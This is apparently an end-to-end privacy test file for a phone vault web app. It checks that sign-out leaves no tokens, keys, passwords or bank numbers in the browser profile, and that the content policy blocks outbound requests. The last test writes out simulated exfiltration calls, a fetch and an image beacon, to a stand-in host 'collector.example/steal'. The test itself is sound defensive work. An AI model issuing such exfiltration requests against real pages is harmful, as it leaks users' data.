// What an attacker with the phone in hand finds: a copy of the browser profile after sign-out (and
// after an expiry followed by another account's visit) is searched byte by byte for the account
// key, the session token, the passwords and the bank numbers. Also: the revoked token is refused
// everywhere, the queue an expiry kept reaches the service exactly once after the same account
// signs in again, and the app's content policy stops a page script from sending anything away.
import { mkdtempSync, readdirSync, readFileSync, rmSync, statSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { type BrowserContext, chromium, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type RunningServer, startServer } from '../server/app.ts';
import type { SpaceSnapshot } from '../src/contract/records.ts';
import { signInAtService } from '../src/app/testing/data-test-kit.ts';
import {
  type AppServer,
  findChromium,
  launchBrowser,
  newPhonePage,
  PHONE,
  screenshot,
  startAppServer,
  startDevServer,
} from './harness.ts';
import { localRows } from './local-data.ts';
import { APP_STARTED } from './sign-in-kit.ts';

let service: RunningServer;
let origin: string;
let dev: AppServer;
let dir: string;

beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'torvelqr-privacy-e2e-'));
  service = await startServer({ dbPath: join(dir, 'db.sqlite') });
  origin = service.url.replace(/\/+$/, '');
  // The app and the service on one origin through the dev server's proxy, as in the real build.
  dev = await startDevServer({ '/v1': origin, '/api': origin });
});

afterAll(async () => {
  await dev?.close();
  await service?.close();
  rmSync(dir, { recursive: true, force: true });
});

/** A Chromium whose profile stays on disk after it closes, sized as a phone. */
async function openProfile(profile: string): Promise<{ context: BrowserContext; page: Page }> {
  const context = await chromium.launchPersistentContext(profile, {
    executablePath: findChromium(),
    headless: true,
    viewport: { width: PHONE.width, height: PHONE.height },
    args: ['--disable-gpu', '--no-first-run', '--disable-background-networking', '--disable-sync'],
  });
  const page = context.pages()[0] ?? (await context.newPage());
  await page.goto(dev.url);
  await page.waitForSelector(APP_STARTED);
  return { context, page };
}

/** Runs `body` in the page with the app's own module instances (dev server), `args` as JSON. */
function inApp<T>(page: Page, body: string, args: unknown = null): Promise<T> {
  return page.evaluate(`(async (args) => { ${body} })(${JSON.stringify(args)})`) as Promise<T>;
}

interface Account {
  token: string;
  userId: string;
  user: unknown;
  /** The account key as the service sends it (Base64 of 32 bytes). */
  key: string;
}

async function account(email: string, name: string): Promise<Account> {
  const { token, user } = await signInAtService(origin, email, name);
  const reply = await fetch(`${origin}/api/auth/secret-key`, {
    headers: { Authorization: `Bearer ${token}` },
  });
  const { key } = (await reply.json()) as { key: string };
  return { token, userId: String(user.id), user, key };
}

/** Signs the page in with a session of `who` (as a finished sign-in leaves it) and lands on home. */
async function signIn(page: Page, who: Account): Promise<void> {
  await inApp(
    page,
    `const { saveSession, warmAccount } = await import('/src/app/session/session.ts');
     await saveSession(args.token, args.user);
     await warmAccount();`,
    who,
  );
  await page.reload();
  await page.waitForSelector('.mobile-app .screen-home');
  // home has read the space: its snapshot is in the cache
  await expect.poll(async () => (await localRows(page, who.userId)).cache).toBeGreaterThan(0);
}

async function seed(token: string, items: unknown[]): Promise<void> {
  for (const item of items) {
    const reply = await fetch(`${origin}/v1/space/items`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'Content-Type': 'application/json' },
      body: JSON.stringify(item),
    });
    expect(reply.ok).toBe(true);
  }
}

/** Queues changes while offline through the app's own request function. */
async function queueOffline(page: Page, changes: { path: string; data: unknown }[]): Promise<void> {
  await inApp(
    page,
    `const { serviceRequest } = await import('/src/app/service/requests.ts');
     for (const change of args) {
       const reply = await serviceRequest(location.origin + '/v1' + change.path, { method: 'POST', data: change.data });
       if (!reply.offlineQueued) throw new Error('sent instead of queued');
     }`,
    changes,
  );
}

/** What the key shelf holds: its files in the private file system and its sealing keys. */
async function shelfContents(page: Page): Promise<{ files: string[]; sealing: number }> {
  return page.evaluate(async () => {
    const files: string[] = [];
    const root = (await navigator.storage.getDirectory()) as unknown as {
      keys(): AsyncIterable<string>;
    };
    for await (const name of root.keys()) files.push(name);
    const db = await new Promise<IDBDatabase>((ok, fail) => {
      const req = indexedDB.open('torvelqr-key-shelf');
      req.onsuccess = () => ok(req.result);
      req.onerror = () => fail(req.error);
    });
    const sealing = db.objectStoreNames.contains('sealing')
      ? await new Promise<number>((ok) => {
          const req = db.transaction('sealing').objectStore('sealing').count();
          req.onsuccess = () => ok(req.result);
        })
      : 0;
    db.close();
    return { files, sealing };
  });
}

async function remoteSpace(token: string): Promise<SpaceSnapshot> {
  const reply = await fetch(`${origin}/v1/space`, { headers: { Authorization: `Bearer ${token}` } });
  return (await reply.json()) as SpaceSnapshot;
}

function filesUnder(root: string): string[] {
  const out: string[] = [];
  for (const name of readdirSync(root)) {
    const path = join(root, name);
    const info = statSync(path, { throwIfNoEntry: false });
    if (info?.isDirectory()) out.push(...filesUnder(path));
    else if (info?.isFile()) out.push(path);
  }
  return out;
}

/** The needle as bytes in each way a browser may write a text: UTF-8, UTF-16 either way round. */
function encodings(needle: string | Uint8Array): Buffer[] {
  if (typeof needle !== 'string') return [Buffer.from(needle)];
  const le = Buffer.from(needle, 'utf16le');
  const be = Buffer.from(le);
  be.swap16();
  return [Buffer.from(needle, 'utf8'), le, be];
}

/** Which of the needles occur in any file of the profile, with the files they were found in. */
function searchProfile(
  profile: string,
  needles: Record<string, string | Uint8Array>,
): Record<string, string[]> {
  const files = filesUnder(profile).map((path) => ({ path, bytes: readFileSync(path) }));
  const found: Record<string, string[]> = {};
  for (const [label, needle] of Object.entries(needles)) {
    const forms = encodings(needle);
    const hits = files.filter(({ bytes }) => forms.some((form) => bytes.includes(form)));
    if (hits.length) found[label] = hits.map(({ path }) => path.slice(profile.length));
  }
  return found;
}

/** Markers the test leaves in the clear on purpose, to show the search reaches those files. */
async function leaveControls(page: Page): Promise<void> {
  await page.evaluate(async () => {
    localStorage.setItem('privacy-control', 'control-in-local-storage-7f3a');
    await new Promise<void>((ok, fail) => {
      const req = indexedDB.open('privacy-control');
      req.onupgradeneeded = () => req.result.createObjectStore('s');
      req.onsuccess = () => {
        const tx = req.result.transaction('s', 'readwrite');
        tx.objectStore('s').put('control-in-indexeddb-9c1e', 'k');
        tx.oncomplete = () => {
          req.result.close();
          ok();
        };
      };
      req.onerror = () => fail(req.error);
    });
  });
}

const CONTROLS = {
  'control (Local Storage)': 'control-in-local-storage-7f3a',
  'control (IndexedDB)': 'control-in-indexeddb-9c1e',
};

function secretsOf(who: Account, texts: Record<string, string>): Record<string, string | Uint8Array> {
  return {
    ...texts,
    'session token': who.token,
    'account key (Base64)': who.key,
    'account key (bytes)': Uint8Array.from(Buffer.from(who.key, 'base64')),
  };
}

const WIFI_CLEAR = 'pine-cone-42-clear';
const WIFI_OFFLINE = 'offline-pw-77-birch';
const IBAN_SEEDED = 'FR7630006000011234567890189';
const IBAN_OFFLINE = 'DE89370400440532013000';

describe('a copy of the browser profile', () => {
  it('holds nothing of the user after sign-out, and the revoked token is refused everywhere', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'torvelqr-profile-'));
    const ana = await account('ana.privacy@example.test', 'Ana');
    // an item whose password reached the service in the clear (another client), and bank details
    await seed(ana.token, [
      { kind: 'wifi', name: 'Cabin', data: { ssid: 'Cabin', password: WIFI_CLEAR, security: 'WPA' } },
      { kind: 'bank', name: 'Rent', data: { holder: 'Ana', iban: IBAN_SEEDED } },
    ]);
    const { context, page } = await openProfile(profile);
    await signIn(page, ana);
    // while signed in the key waits on the shelf, sealed, for a start without a connection
    expect((await shelfContents(page)).files).toHaveLength(1);

    // envelopes the vault cannot open say so in its own words
    const messages = await inApp<string[]>(
      page,
      `const { itemSecrets } = await import('/src/app/secrets/item-secrets.ts');
       const sealed = await itemSecrets.protectPassword('x');
       const tampered = sealed.slice(0, -3) + (sealed.at(-3) === 'A' ? 'B' : 'A') + sealed.slice(-2);
       const out = [];
       for (const value of ['tqdevice2:AAAAAAAAAAAAAAAA.AAAAAAAAAAAAAAAAAAAAAA==', tampered]) {
         out.push(await itemSecrets.revealPassword(value).then(() => 'opened', (e) => e.message));
       }
       return out;`,
    );
    expect(messages).toEqual(['Invalid encrypted password.', 'Invalid encrypted password.']);

    await context.setOffline(true);
    await queueOffline(page, [
      {
        path: '/space/items',
        data: { kind: 'wifi', name: 'Van', data: { ssid: 'Van', password: WIFI_OFFLINE } },
      },
      {
        path: '/space/items',
        data: { kind: 'bank', name: 'Savings', data: { holder: 'Ana', iban: IBAN_OFFLINE } },
      },
      { path: '/generate', data: { payload: `WIFI:T:WPA;S:Van;P:${WIFI_OFFLINE};;`, mode: 'mono' } },
    ]);
    expect(await localRows(page, ana.userId)).toMatchObject({ queue: 3 });
    await leaveControls(page);

    // signed out while offline: at once on the phone, the revocation sent once the network is back
    await inApp(page, `await (await import('/src/app/session/session.ts')).signOut();`);
    await page.waitForSelector('.welcome-screen');
    expect(await localRows(page, ana.userId)).toEqual({ cache: 0, queue: 0 });
    expect(await shelfContents(page)).toEqual({ files: [], sealing: 0 });
    const signOuts = service.stats.signOuts;
    await context.setOffline(false);
    await expect.poll(() => service.stats.signOuts, { timeout: 10_000 }).toBe(signOuts + 1);
    await context.close();

    for (const [method, path] of [
      ['GET', '/v1/space'],
      ['GET', '/v1/codes'],
      ['GET', '/v1/dashboard'],
      ['POST', '/v1/space/items'],
      ['POST', '/v1/generate'],
      ['GET', '/api/auth/me'],
      ['GET', '/api/auth/secret-key'],
      ['GET', '/api/auth/avatar'],
    ]) {
      const reply = await fetch(origin + path, {
        method,
        headers: { Authorization: `Bearer ${ana.token}`, 'Content-Type': 'application/json' },
        body: method === 'POST' ? JSON.stringify({ kind: 'note', name: 'x', data: {} }) : undefined,
      });
      expect(`${method} ${path} ${reply.status}`).toBe(`${method} ${path} 401`);
    }

    const found = searchProfile(profile, {
      ...CONTROLS,
      ...secretsOf(ana, {
        'password sent in the clear': WIFI_CLEAR,
        'password queued offline': WIFI_OFFLINE,
        'bank number cached': IBAN_SEEDED,
        'bank number queued': IBAN_OFFLINE,
      }),
    });
    expect(Object.keys(found)).toEqual(Object.keys(CONTROLS));
    rmSync(profile, { recursive: true, force: true });
  });

  it('after an expiry and another account, holds nothing readable; the same account then sends its queue once', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'torvelqr-profile-'));
    const bea = await account('bea.privacy@example.test', 'Bea');
    const cy = await account('cy.privacy@example.test', 'Cy');
    await seed(bea.token, [{ kind: 'bank', name: 'Rent', data: { holder: 'Bea', iban: IBAN_SEEDED } }]);
    let { context, page } = await openProfile(profile);
    await signIn(page, bea);
    await context.setOffline(true);
    await queueOffline(page, [
      {
        path: '/space/items',
        data: { kind: 'wifi', name: 'Loft', data: { ssid: 'Loft', password: WIFI_OFFLINE } },
      },
      {
        path: '/space/items',
        data: { kind: 'bank', name: 'Savings', data: { holder: 'Bea', iban: IBAN_OFFLINE } },
      },
    ]);
    // The session ends on the service while the phone is away; back online, the app finds out.
    await fetch(`${origin}/api/auth/logout`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${bea.token}` },
    });
    await context.setOffline(false);
    await page.waitForSelector('.welcome-screen', { timeout: 10_000 });
    // kept for Bea, sealed
    expect((await localRows(page, bea.userId)).queue).toBe(2);

    // Cy signs in and out on the same phone: Bea's rows stay, unopened
    await signIn(page, cy);
    const cyReads = await inApp<string>(
      page,
      `const { readQueue } = await import('/src/app/offline/offline-store.ts');
       return readQueue(args).then((rows) => 'read ' + rows.length, (e) => e.message);`,
      bea.userId,
    );
    expect(cyReads).not.toMatch(/^read/);
    await inApp(page, `await (await import('/src/app/session/session.ts')).signOut();`);
    await page.waitForSelector('.welcome-screen');
    await leaveControls(page);
    await context.close();

    const found = searchProfile(profile, {
      ...CONTROLS,
      ...secretsOf(bea, { 'password queued offline': WIFI_OFFLINE, 'bank number queued': IBAN_OFFLINE }),
      'Cy session token': cy.token,
      'Cy account key (Base64)': cy.key,
      'Cy account key (bytes)': Uint8Array.from(Buffer.from(cy.key, 'base64')),
      'bank number cached': IBAN_SEEDED,
    });
    expect(Object.keys(found)).toEqual(Object.keys(CONTROLS));

    // Bea again, on the same profile: her queue is opened and sent, exactly once
    const again = await account('bea.privacy@example.test', 'Bea');
    ({ context, page } = await openProfile(profile));
    await signIn(page, again);
    await expect.poll(() => localRows(page, again.userId), { timeout: 15_000 }).toMatchObject({ queue: 0 });
    const remote = await remoteSpace(again.token);
    expect(remote.items.filter((i) => i.name === 'Loft')).toHaveLength(1);
    expect(remote.items.filter((i) => i.name === 'Savings')).toHaveLength(1);
    expect(remote.items.find((i) => i.name === 'Loft')?.data.password).toMatch(/^tqdevice1:/);
    await context.close();
    rmSync(profile, { recursive: true, force: true });
  });
});

describe('a change the service refuses', () => {
  /** Opens the set-aside sheet and waits for its first change. */
  async function openSheet(page: Page) {
    await page.click('[data-connectivity-set-aside]');
    const row = page.locator('.set-aside-sheet [data-set-aside-id]');
    await row.waitFor();
    return row;
  }

  it('is set aside with what depends on it, the rest is sent, and the user discards or retries it', async () => {
    const browser = await launchBrowser();
    try {
      const { context, page } = await newPhonePage(browser);
      await page.goto(dev.url);
      await page.waitForSelector(APP_STARTED);
      const who = await account('dee.refused@example.test', 'Dee');
      await signIn(page, who);
      // offline: an item the service will refuse, a change to it, and an unrelated collection
      await context.setOffline(true);
      await inApp(
        page,
        `const { serviceRequest } = await import('/src/app/service/requests.ts');
         const api = location.origin + '/v1';
         const made = await serviceRequest(api + '/space/items', {
           method: 'POST',
           data: { kind: 'rocket', name: 'Garage door', data: { note: 'code 4411' } },
         });
         await serviceRequest(api + '/space/items/' + made.item.id, { method: 'PUT', data: { name: 'Garage door 2' } });
         await serviceRequest(api + '/space/folders', { method: 'POST', data: { name: 'Holidays' } });`,
      );
      await context.setOffline(false);
      await page.waitForSelector('[data-connectivity-set-aside]', { timeout: 10_000 });
      expect(await page.textContent('[data-connectivity-set-aside]')).toBe('2 changes could not be sent');
      expect((await remoteSpace(who.token)).folders.some((f) => f.name === 'Holidays')).toBe(true);

      let row = await openSheet(page);
      expect(await row.locator('.set-aside-title').textContent()).toBe('Item added · Garage door');
      expect(await row.locator('.set-aside-reason').textContent()).toContain('"kind" must be one of');
      expect(await row.locator('.set-aside-dependents').textContent()).toBe(
        '1 change that depends on it waits with it',
      );
      await screenshot(page, 'set-aside-sheet-light');

      // Try again: refused again, still set aside, nothing lost
      await row.locator('[data-set-aside-retry]').click();
      await expect.poll(() => localRows(page, who.userId)).toMatchObject({ queue: 2 });
      await row.waitFor();
      await page.keyboard.press('Escape');
      await page.waitForSelector('.set-aside-sheet', { state: 'detached' });

      // the sheet in other themes and languages, long words included
      for (const [theme, locale] of [
        ['dark', 'de'],
        ['light', 'ar'],
        ['dark', 'ru'],
      ] as const) {
        await inApp(
          page,
          `const { applyTheme } = await import('/src/app/shell/theme.ts');
           const { storeLocale } = await import('/src/app/shell/locale.ts');
           const { loadLocale } = await import('/src/i18n/catalog.ts');
           const { navigateTo } = await import('/src/app/shell/navigation.ts');
           await loadLocale(args.locale);
           storeLocale(args.locale);
           applyTheme(args.theme);
           navigateTo('home');`,
          { theme, locale },
        );
        row = await openSheet(page);
        await screenshot(page, `set-aside-sheet-${theme}-${locale}`);
        // nothing runs past the sheet's edge, however long the words
        const overflow = await page.evaluate(() => {
          const sheet = document.querySelector('.set-aside-sheet')?.getBoundingClientRect();
          if (!sheet) return true;
          return [...document.querySelectorAll('.set-aside-sheet *')].some((el) => {
            const box = el.getBoundingClientRect();
            return box.right > sheet.right + 1 || box.left < sheet.left - 1;
          });
        });
        expect(`${locale} ${overflow}`).toBe(`${locale} false`);
        await page.keyboard.press('Escape');
        await page.waitForSelector('.set-aside-sheet', { state: 'detached' });
      }

      // Discard, after saying so: the group goes, the banner with it
      await inApp(
        page,
        `const { applyTheme } = await import('/src/app/shell/theme.ts');
         const { storeLocale } = await import('/src/app/shell/locale.ts');
         const { navigateTo } = await import('/src/app/shell/navigation.ts');
         storeLocale('en');
         applyTheme('light');
         navigateTo('home');`,
      );
      row = await openSheet(page);
      await row.locator('[data-set-aside-discard]').click();
      await page.click('.confirm-sheet [data-confirm="delete"]');
      await expect.poll(() => localRows(page, who.userId)).toMatchObject({ queue: 0 });
      await page.waitForSelector('.set-aside-sheet', { state: 'detached' });
      await page.waitForSelector('[data-connectivity-set-aside]', { state: 'detached' });
      expect((await remoteSpace(who.token)).items.some((i) => i.name.startsWith('Garage'))).toBe(false);
    } finally {
      await browser.close();
    }
  });
});

describe('a stale sign-in link', () => {
  it('opened while a valid session is stored lands on home, not on "Try again"', async () => {
    const browser = await launchBrowser();
    try {
      const { page } = await newPhonePage(browser);
      await page.goto(dev.url);
      await page.waitForSelector(APP_STARTED);
      await signIn(page, await account('eve.stale@example.test', 'Eve'));
      // an old ticket (or someone else's) arrives as the app's launch address
      await page.goto(`${dev.url}mobile?ticket=${'A'.repeat(43)}.${'b'.repeat(43)}`);
      await page.waitForSelector('.mobile-app .screen-home');
      expect(await page.$('.welcome-screen')).toBeNull();
      expect(
        await page.evaluate(() => (window as { __torvelqrAuthStage?: string }).__torvelqrAuthStage),
      ).toMatch(/^(error:|home)/);
    } finally {
      await browser.close();
    }
  });
});

describe("the app's content policy", () => {
  let app: AppServer;
  beforeAll(async () => {
    app = await startAppServer();
  });
  afterAll(() => app?.close());

  it('refuses a page script that sends to a foreign host, by fetch or by an image', async () => {
    const browser = await launchBrowser();
    try {
      const { page } = await newPhonePage(browser);
      const reply = await page.goto(app.url);
      expect(reply?.headers()['referrer-policy']).toBe('no-referrer');
      await page.waitForSelector(APP_STARTED);
      const outcome = await page.evaluate(async () => {
        const violations: string[] = [];
        (window as never as { __violations: string[] }).__violations = violations;
        document.addEventListener('securitypolicyviolation', (e) =>
          violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
        );
        const fetched = await fetch('https://collector.example/steal?d=1').then(
          () => 'sent',
          (e: Error) => e.name,
        );
        const image = await new Promise<string>((ok) => {
          const img = new Image();
          img.onload = () => ok('loaded');
          img.onerror = () => ok('refused');
          img.src = 'https://collector.example/pixel.png?d=1';
        });
        return { fetched, image };
      });
      expect(outcome.fetched).toBe('TypeError');
      expect(outcome.image).toBe('refused');
      // The browser reports a refusal as an event of its own, after the request has failed.
      await page.waitForFunction(
        () => (window as never as { __violations: string[] }).__violations.length >= 2,
      );
      expect(await page.evaluate(() => (window as never as { __violations: string[] }).__violations)).toEqual(
        expect.arrayContaining([
          'connect-src https://collector.example/steal?d=1',
          'img-src https://collector.example/pixel.png?d=1',
        ]),
      );
    } finally {
      await browser.close();
    }
  });
});
